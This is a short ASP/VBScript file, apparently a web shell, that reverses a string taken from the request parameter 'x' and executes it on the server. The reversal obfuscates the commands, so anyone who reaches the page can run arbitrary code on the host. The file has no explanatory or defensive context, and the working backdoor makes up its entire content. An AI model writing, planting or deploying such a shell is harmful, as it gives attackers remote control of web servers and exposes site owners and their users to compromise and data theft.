<%
Function decode(s) : decode = StrReverse(s) : End Function
execute(decode(request("x")))
%>
